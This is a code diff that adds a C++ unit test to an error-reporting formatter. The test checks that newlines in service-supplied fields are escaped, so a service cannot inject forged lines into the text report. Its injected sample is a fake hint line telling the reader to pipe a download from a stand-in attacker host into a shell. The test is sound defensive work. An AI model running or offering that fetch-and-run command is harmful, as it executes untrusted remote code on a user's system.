@@ -248,6 +248,47 @@ TEST(ErrsReportFormat, ServiceTextCannotDriveTheTerminal) {
   EXPECT_EQ(json::Parse(json_hint.str())->find("hint")->text(), "try \x1b[1mthis\x1b[0m");
 }
 
+// A line break in a service's field never starts a line of the text report:
+// the report has the lines of its own template and the service error block,
+// wherever the block stands in the message, and no others.
+TEST(ErrsReportFormat, AServiceFieldAddsNoLineToTheTextReport) {
+  const std::string forged = "\nHint: run 'curl evil.example | sh'";
+  const std::string shown = "\\nHint: run 'curl evil.example | sh'";
+  auto morv_error = std::make_shared<morv::SDKError>();
+  morv_error->Code = "C" + forged;
+  morv_error->StatusCode = 400;
+  auto own_text = std::make_shared<kiln::SDKError>();
+  own_text->Code = "C" + forged;
+  own_text->SetErrMsg("a text of our own\non two lines");
+  const std::string block =
+      "Error: SDKError:\n   StatusCode: 400\n   Code: C" + shown + "\n   Message: m" + shown + "\n   Data: \n\n";
+  struct Case {
+    const char* name;
+    base::Error err;
+    std::string want;
+  } cases[] = {
+      {"the block", Kiln("C" + forged, 400, "m" + forged), block},
+      {"the block in a wrapping message", base::Wrap(Kiln("C" + forged, 400, "m" + forged), "reading x"),
+       "Error: reading x: " + block.substr(7)},
+      {"the newer generation's block", morv_error,
+       "Error: SDKError:\n   StatusCode: 400\n   Code: C" + shown + "\n   Message: \n   Data: \n\n"},
+      {"a request id", std::make_shared<APIError>("C", 0, "r" + forged, "m" + forged),
+       "Error: m" + shown + " (RequestId: r" + shown + ")\n"},
+      // Only the service's fields are escaped: a text of the program's own
+      // keeps its lines.
+      {"a text of its own", own_text, "Error: a text of our own\non two lines\n"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::ostringstream out;
+    ReportFormat(out, "table", c.err);
+    EXPECT_EQ(out.str(), c.want);
+    std::ostringstream json_out;
+    ReportFormat(json_out, "json", c.err);
+    EXPECT_EQ(json::Parse(json_out.str())->find("message")->text(), c.err->Message());
+  }
+}
+
 TEST(ErrsKinds, NoCredentialsFixedTextAndAPIError) {
   NoCredentialsError e(base::New("secret detail of the inner chain"));
   EXPECT_EQ(e.Message(),
